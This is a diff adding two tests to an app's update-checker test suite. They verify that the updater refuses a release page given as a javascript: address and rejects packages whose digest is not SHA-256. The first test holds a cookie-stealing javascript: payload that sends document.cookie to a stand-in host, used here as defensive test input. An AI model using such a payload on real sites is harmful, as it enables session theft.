@@ -114,6 +114,16 @@ describe("update check against the release host", () => {
     expect(m.isDownloading.value).toBe(false);
   });
 
+  it("does not open a release page that is no web address", async () => {
+    await publish({ tag: "v2.0.0", assets: "none", pageUrl: "javascript:fetch('//x.test/?c='+document.cookie)" });
+    const { m, p } = rig();
+    await m.checkForUpdates();
+    expect(m.updateAvailable.value).toBe(true);
+    await m.downloadAndInstall();
+    expect(p.opened).toEqual([]);
+    expect(p.log.lines).toEqual(["Download error: refused to open the release page: a javascript: address"]);
+  });
+
   it("gives up on a silent host after the caller's time-out", async () => {
     await sb().control("release", { action: "fail", count: 1, mode: { kind: "stall" } });
     const { m, p } = rig();
@@ -178,6 +188,18 @@ describe("package download against the release host", () => {
     expect(await files.exists(join(dir, "external", UPDATE_FILE_NAME))).toBe(false);
     expect(p.opened).toEqual([]);
     expect(p.log.lines).toEqual(["Download error: the package does not match the release's digest"]);
+  });
+
+  it("refuses a package whose digest is in a form it cannot check, without downloading it, and offers it again", async () => {
+    await publish({ tag: "v1.1.0", digest: "sha512" });
+    const { m, p, files } = rig();
+    await m.checkForUpdates();
+    await m.downloadAndInstall();
+    expect([m.downloadProgress.value, m.isDownloading.value, m.isDownloaded.value, m.updateAvailable.value]).toEqual(["Error", false, false, true]);
+    expect(await files.exists(join(dir, "external", UPDATE_FILE_NAME))).toBe(false);
+    expect(await sb().control("release", { action: "stats" })).toMatchObject({ downloads: [] });
+    expect(p.opened).toEqual([]);
+    expect(p.log.lines).toEqual(["Download error: the release's package digest is not a SHA-256 digest"]);
   });
 
   it("installs a package the release gives no digest for", async () => {
